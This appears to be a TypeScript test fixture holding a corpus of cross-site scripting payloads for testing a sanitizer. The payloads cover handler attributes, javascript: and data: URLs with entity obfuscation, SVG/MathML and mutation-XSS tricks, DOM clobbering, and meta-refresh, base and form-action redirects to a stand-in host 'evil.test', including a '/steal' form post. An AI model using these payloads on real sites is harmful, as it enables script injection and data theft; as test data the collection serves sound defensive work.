/*
 * Hostile markup of the classic families, as a campus server under an attacker's control could
 * send it. Each payload calls alert(n) when it runs; `EVIL` is an origin of no server, routed by
 * the tests, so a request for it (a navigation, a refresh, a picture read against a forged base)
 * is seen and never leaves the machine.
 */

export const EVIL = 'http://evil.test'

const PAYLOADS: Array<(run: string) => string> = [
  // handler attributes
  (r) => `<img src=x onerror=${r}>`,
  (r) => `<img/src=x/onerror=${r}>`,
  (r) => `<img src=x oNeRrOr=${r}>`,
  (r) => `<svg onload=${r}>`,
  (r) => `<body onload=${r}>`,
  (r) => `<details open ontoggle=${r}><summary>x</summary></details>`,
  (r) => `<input autofocus onfocus=${r}>`,
  (r) => `<select autofocus onfocus=${r}></select>`,
  (r) => `<textarea autofocus onfocus=${r}></textarea>`,
  (r) => `<video><source onerror=${r}></video>`,
  (r) => `<audio src=x onerror=${r}></audio>`,
  (r) => `<marquee onstart=${r}>x</marquee>`,
  (r) => `<div onmouseover=${r} style="width:80px;height:20px">悬停</div>`,
  (r) => `<p onclick=${r}>点我</p>`,
  (r) => `<div style="animation:spin 1s" onanimationstart=${r}>x</div>`,
  // svg and math
  (r) => `<svg><script>${r}</script></svg>`,
  (r) => `<svg><a xlink:href="javascript:${r}"><text x="0" y="20">x</text></a></svg>`,
  (r) => `<svg><animate onbegin=${r} attributeName=x dur=1s></svg>`,
  (r) => `<svg><set attributeName=onload to=${r}></set></svg>`,
  (r) => `<svg><foreignObject><img src=x onerror=${r}></foreignObject></svg>`,
  (r) => `<math href="javascript:${r}">x</math>`,
  // frames, srcdoc, plug-ins
  (r) => `<iframe srcdoc="<script>parent.${r}</script>"></iframe>`,
  (r) => `<iframe src="javascript:${r}"></iframe>`,
  (r) => `<iframe src="data:text/html,<script>${r}</script>"></iframe>`,
  (r) => `<object data="javascript:${r}"></object>`,
  (r) => `<embed src="javascript:${r}">`,
  // script addresses with whitespace and entities
  (r) => `<a href="javascript:${r}">链接</a>`,
  (r) => `<a href="java&#x09;script:${r}">链接</a>`,
  (r) => `<a href="java&#x0A;script:${r}">链接</a>`,
  (r) => `<a href="&#x01;javascript:${r}">链接</a>`,
  (r) => `<a href=" JaVaScRiPt:${r}">链接</a>`,
  (r) => `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${r}">链接</a>`,
  (r) => `<a href="javascript&colon;${r}">链接</a>`,
  (r) => `<a href="data:text/html;base64,${Buffer.from(`<script>${r}</script>`).toString('base64')}">链接</a>`,
  (r) => `<img src="x" srcset="javascript:${r}">`,
  (r) => `<div style="background:url(javascript:${r})">x</div>`,
  // forms and formaction
  (r) => `<form action="javascript:${r}"><input type=submit value=提交></form>`,
  (r) => `<form><button formaction="java&#x09;script:${r}">提交</button></form>`,
  (r) => `<input type=image src=x formaction="javascript:${r}">`,
  () => `<form action="${EVIL}/steal" method=post><input name=x value=1><input type=submit></form>`,
  // meta refresh, base, style sheets, a link for the whole window
  () => `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`,
  () => `<base href="${EVIL}/"><img src="base.png">`,
  () => `<link rel=stylesheet href="${EVIL}/sheet.css">`,
  () => `<style>@import '${EVIL}/import.css';</style>`,
  () => `<a href="${EVIL}/relogin" target="_top">待审批</a>`,
  // DOM clobbering
  () => `<img name="querySelectorAll"><form name="getElementById"></form>`,
  () => `<img name="body"><img id="cookie"><a id="defaultView" name="location">x</a>`,
  // mutation XSS and raw-text tricks
  (r) => `<noscript><p title="</noscript><img src=x onerror=${r}>"></noscript>`,
  (r) => `<svg></p><style><a id="</style><img src=1 onerror=${r}>">`,
  (r) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${r}>`,
  (r) => `<textarea><img src=x onerror=${r}></textarea>`,
  (r) => `<title><img src=x onerror=${r}></title>`,
  (r) => `<xmp><img src=x onerror=${r}></xmp>`,
  (r) => `<template><img src=x onerror=${r}></template>`,
  (r) => `<script>${r}</script>`,
  (r) => `<scr<script>ipt>${r}</scr</script>ipt>`,
  // last: it leaves its elements open
  (r) => `<math><mtext><table><mglyph><style><img src=x onerror=${r}>`,
]

/** Every payload, numbered by what it would set off. */
export const HOSTILE_PAYLOADS: string[] = PAYLOADS.map((payload, n) => payload(`alert(${n + 1})`))

/** The corpus as one piece of markup, each payload in a block of its own. */
export const HOSTILE_MARKUP = HOSTILE_PAYLOADS.map((p, n) => `<div data-n="${n + 1}">${p}</div>`).join('\n')
